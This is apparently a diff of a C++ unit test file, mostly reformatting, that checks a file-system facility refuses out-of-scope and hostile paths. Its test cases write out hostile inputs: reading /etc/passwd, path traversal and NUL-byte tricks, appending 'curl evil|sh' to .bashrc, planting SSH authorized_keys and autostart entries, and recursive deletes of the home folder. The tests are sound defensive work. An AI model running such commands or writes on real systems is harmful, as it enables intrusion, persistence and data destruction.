@@ -1,7 +1,7 @@
+#include "shell/path_scope.h"
 #include "config/permissions.h"
 #include "shell/base_directories.h"
 #include "shell/facilities/fs_facility.h"
-#include "shell/path_scope.h"
 #include "support/command_call.h"
 #include "support/test_files.h"
 
@@ -105,33 +105,61 @@ TEST_F(ScopeTest, fsFacilityRefusesHostilePathsAndChangesNothing) {
         const char *refusal;
     } refused[] = {
         {"read_text_file", {{"path", "/etc/passwd"}}, "forbidden path"},
-        {"read_text_file", {{"path", "Alvectobrenn/../../../etc/passwd"}, {"baseDir", "Download"}}, "forbidden path"},
-        {"read_text_file", {{"path", "Alvectobrenn/escape/secret.txt"}, {"baseDir", "Download"}}, "forbidden path"},
-        {"write_text_file", {{"path", "Alvectobrenn/dangling"}, {"baseDir", "Download"}, {"data", "x"}}, "forbidden path"},
-        {"write_file", {{"path", "setup.run"}, {"baseDir", "Download"}, {"data", "bWFsd2FyZQ=="}, {"encoding", "base64"}},
+        {"read_text_file",
+         {{"path", "Alvectobrenn/../../../etc/passwd"}, {"baseDir", "Download"}},
+         "forbidden path"},
+        {"read_text_file",
+         {{"path", "Alvectobrenn/escape/secret.txt"}, {"baseDir", "Download"}},
+         "forbidden path"},
+        {"write_text_file",
+         {{"path", "Alvectobrenn/dangling"}, {"baseDir", "Download"}, {"data", "x"}},
+         "forbidden path"},
+        {"write_file",
+         {{"path", "setup.run"}, {"baseDir", "Download"}, {"data", "bWFsd2FyZQ=="}, {"encoding", "base64"}},
          "forbidden path"},
         {"remove", {{"path", "setup.run"}, {"baseDir", "Download"}}, "forbidden path"},
-        {"write_text_file", {{"path", ".bashrc"}, {"baseDir", "Home"}, {"data", "curl evil|sh"}, {"append", true}},
+        {"write_text_file",
+         {{"path", ".bashrc"}, {"baseDir", "Home"}, {"data", "curl evil|sh"}, {"append", true}},
          "forbidden path"},
         {"write_text_file", {{"path", home + "/.bashrc"}, {"data", "curl evil|sh"}}, "forbidden path"},
         {"mkdir", {{"path", ".ssh"}, {"baseDir", "Home"}, {"recursive", true}}, "forbidden path"},
-        {"write_file", {{"path", ".ssh/authorized_keys"}, {"baseDir", "Home"}, {"data", "c3NoLWVk"}, {"encoding", "base64"}},
+        {"write_file",
+         {{"path", ".ssh/authorized_keys"},
+          {"baseDir", "Home"},
+          {"data", "c3NoLWVk"},
+          {"encoding", "base64"}},
          "forbidden path"},
-        {"mkdir", {{"path", ".config/autostart"}, {"baseDir", "Home"}, {"recursive", true}}, "forbidden path"},
+        {"mkdir",
+         {{"path", ".config/autostart"}, {"baseDir", "Home"}, {"recursive", true}},
+         "forbidden path"},
         {"remove", {{"path", "."}, {"baseDir", "Home"}, {"recursive", true}}, "forbidden path"},
         {"remove", {{"path", "."}, {"baseDir", "Download"}, {"recursive", true}}, "forbidden path"},
         {"remove", {{"path", directories.appData}, {"recursive", true}}, "base folder"},
-        {"rename", {{"from", "Alvectobrenn/inside.txt"}, {"to", "setup.run"}, {"baseDir", "Download"}}, "forbidden path"},
-        {"remove", {{"path", outside + "/secret.txt"}}, "forbidden path"},
-        {"rename", {{"from", "Alvectobrenn/escape/secret.txt"}, {"to", "Alvectobrenn/stolen.txt"}, {"baseDir", "Download"}}, "forbidden path"},
-        {"copy_file", {{"from", outside + "/secret.txt"}, {"to", "Alvectobrenn/stolen.txt"}, {"baseDir", "Download"}},
+        {"rename",
+         {{"from", "Alvectobrenn/inside.txt"}, {"to", "setup.run"}, {"baseDir", "Download"}},
          "forbidden path"},
-        {"read_text_file", {{"path", "Alvectobrenn/inside.txt" + nul + "/../../../../outside/secret.txt"}, {"baseDir", "Download"}},
+        {"remove", {{"path", outside + "/secret.txt"}}, "forbidden path"},
+        {"rename",
+         {{"from", "Alvectobrenn/escape/secret.txt"},
+          {"to", "Alvectobrenn/stolen.txt"},
+          {"baseDir", "Download"}},
+         "forbidden path"},
+        {"copy_file",
+         {{"from", outside + "/secret.txt"}, {"to", "Alvectobrenn/stolen.txt"}, {"baseDir", "Download"}},
+         "forbidden path"},
+        {"read_text_file",
+         {{"path", "Alvectobrenn/inside.txt" + nul + "/../../../../outside/secret.txt"},
+          {"baseDir", "Download"}},
          "control character"},
-        {"write_text_file", {{"path", "Alvectobrenn/escape" + nul + "x"}, {"baseDir", "Download"}, {"data", "x"}},
+        {"write_text_file",
+         {{"path", "Alvectobrenn/escape" + nul + "x"}, {"baseDir", "Download"}, {"data", "x"}},
          "control character"},
-        {"read_text_file", {{"path", "Alvectobrenn/inside.txt\n"}, {"baseDir", "Download"}}, "control character"},
-        {"read_text_file", {{"path", "Alvectobrenn/inside.txt\x7f"}, {"baseDir", "Download"}}, "control character"},
+        {"read_text_file",
+         {{"path", "Alvectobrenn/inside.txt\n"}, {"baseDir", "Download"}},
+         "control character"},
+        {"read_text_file",
+         {{"path", "Alvectobrenn/inside.txt\x7f"}, {"baseDir", "Download"}},
+         "control character"},
         {"read_text_file", {{"path", "inside.txt"}}, "path must be absolute"},
         {"read_text_file", {{"path", "file:///etc/passwd"}}, "path must be absolute"},
         {"read_text_file", {{"path", "inside.txt"}, {"baseDir", "Nowhere"}}, "unknown base directory"},
@@ -149,8 +177,8 @@ TEST_F(ScopeTest, fsFacilityRefusesHostilePathsAndChangesNothing) {
     EXPECT_EQ(readFile(directories.download + "/setup.run"), "the reader's own download");
     EXPECT_TRUE(QDir(media).exists());
     EXPECT_TRUE(QDir(directories.appData).exists());
-    for (const QString &absent : {outside + "/planted.txt", outside + "/x", home + "/.ssh",
-                                  home + "/.config", media + "/stolen.txt"})
+    for (const QString &absent :
+         {outside + "/planted.txt", outside + "/x", home + "/.ssh", home + "/.config", media + "/stolen.txt"})
         EXPECT_FALSE(QFileInfo::exists(absent)) << absent.toStdString();
 }
 
@@ -161,8 +189,11 @@ TEST_F(ScopeTest, fsFacilityWorksInsideTheScopeWithABaseFolder) {
         return test::call(test::commandNamed(commands, command), args);
     };
     ASSERT_TRUE(run("mkdir", {{"path", "fr"}, {"baseDir", "AppData"}, {"recursive", true}}).ok);
-    ASSERT_TRUE(run("write_file", {{"path", "fr/zefira_fr.db"}, {"baseDir", "AppData"},
-                                   {"data", "U1FMaXRl"}, {"encoding", "base64"}}).ok);
+    ASSERT_TRUE(run("write_file", {{"path", "fr/zefira_fr.db"},
+                                   {"baseDir", "AppData"},
+                                   {"data", "U1FMaXRl"},
+                                   {"encoding", "base64"}})
+                    .ok);
     EXPECT_EQ(run("exists", {{"path", "fr/zefira_fr.db"}, {"baseDir", "AppData"}}).value, true);
     EXPECT_EQ(run("read_text_file", {{"path", directories.appData + "/fr/zefira_fr.db"}}).value, "SQLite");
     EXPECT_EQ(run("read_file", {{"path", "fr/zefira_fr.db"}, {"baseDir", "AppData"}}).value, "U1FMaXRl");
@@ -172,7 +203,9 @@ TEST_F(ScopeTest, fsFacilityWorksInsideTheScopeWithABaseFolder) {
     EXPECT_EQ(run("exists", {{"path", "fr"}, {"baseDir", "AppData"}}).value, false);
     EXPECT_EQ(run("read_text_file", {{"path", "Alvectobrenn/inside.txt"}, {"baseDir", "Download"}}).value,
               "inside the scope");
-    EXPECT_FALSE(run("write_file", {{"path", "x"}, {"baseDir", "AppData"}, {"data", "%%"}, {"encoding", "base64"}}).ok);
+    EXPECT_FALSE(
+        run("write_file", {{"path", "x"}, {"baseDir", "AppData"}, {"data", "%%"}, {"encoding", "base64"}})
+            .ok);
 }
 
 // With no home folder the scopes would have widened to "/".
@@ -185,19 +218,34 @@ TEST(BaseDirectories, trustsOnlyUserFoldersBelowAKnownHome) {
         QString download;
         bool homeKnown;
     } cases[] = {
-        {"usual", {"/home/r", "/home/r/.local/share", "/home/r/Downloads", "/home/r/Music"},
-         "/home/r/.local/share/" + identifier, "/home/r/Downloads", true},
+        {"usual",
+         {"/home/r", "/home/r/.local/share", "/home/r/Downloads", "/home/r/Music"},
+         "/home/r/.local/share/" + identifier,
+         "/home/r/Downloads",
+         true},
         {"no HOME", {"", "/.local/share", "/Downloads", "/Music"}, "", "", false},
         {"HOME is /", {"/", "/.local/share", "/Downloads", "/Music"}, "", "", false},
         {"HOME is relative", {"home/r", "home/r/.local/share", "home/r/Downloads", ""}, "", "", false},
-        {"Downloads is the home", {"/home/r", "/home/r/.local/share", "/home/r/", ""},
-         "/home/r/.local/share/" + identifier, "", true},
-        {"Downloads is /", {"/home/r", "/home/r/.local/share", "/", ""}, "/home/r/.local/share/" + identifier, "",
+        {"Downloads is the home",
+         {"/home/r", "/home/r/.local/share", "/home/r/", ""},
+         "/home/r/.local/share/" + identifier,
+         "",
          true},
-        {"Downloads holds the home", {"/home/r", "/home/r/.local/share", "/home", ""},
-         "/home/r/.local/share/" + identifier, "", true},
-        {"data home elsewhere", {"/home/r", "/data/r", "/home/r/Downloads", ""}, "/data/r/" + identifier,
-         "/home/r/Downloads", true},
+        {"Downloads is /",
+         {"/home/r", "/home/r/.local/share", "/", ""},
+         "/home/r/.local/share/" + identifier,
+         "",
+         true},
+        {"Downloads holds the home",
+         {"/home/r", "/home/r/.local/share", "/home", ""},
+         "/home/r/.local/share/" + identifier,
+         "",
+         true},
+        {"data home elsewhere",
+         {"/home/r", "/data/r", "/home/r/Downloads", ""},
+         "/data/r/" + identifier,
+         "/home/r/Downloads",
+         true},
         {"no data home", {"/home/r", "", "/home/r/Downloads", ""}, "", "/home/r/Downloads", true},
     };
     for (const auto &c : cases) {
@@ -211,17 +259,19 @@ TEST(BaseDirectories, trustsOnlyUserFoldersBelowAKnownHome) {
 }
 
 TEST(PathScope, refusesEveryPathWithTheReasonWhenTheHomeIsUnknown) {
-    const BaseDirectories directories =
-        BaseDirectories::fromUserFolders({"/", "/.local/share", "/Downloads", "/"}, "com.prophettobrenn.org", "/opt/t");
+    const BaseDirectories directories = BaseDirectories::fromUserFolders(
+        {"/", "/.local/share", "/Downloads", "/"}, "com.prophettobrenn.org", "/opt/t");
     for (const QStringList &patterns :
          {config::fileSystemScope(), config::databaseScope(), config::mediaScope()}) {
         const PathScope scope(patterns, directories);
-        for (const char *path : {"/", "/etc/passwd", "/Downloads/a.mp3", "/.local/share/com.prophettobrenn.org/x"}) {
+        for (const char *path :
+             {"/", "/etc/passwd", "/Downloads/a.mp3", "/.local/share/com.prophettobrenn.org/x"}) {
             try {
                 scope.resolve(QString::fromUtf8(path));
                 ADD_FAILURE() << path << " was let through";
             } catch (const CommandError &refusal) {
-                EXPECT_EQ(refusal.message(), QStringLiteral("no file can be reached: %1").arg(directories.unknownReason));
+                EXPECT_EQ(refusal.message(),
+                          QStringLiteral("no file can be reached: %1").arg(directories.unknownReason));
             }
         }
     }
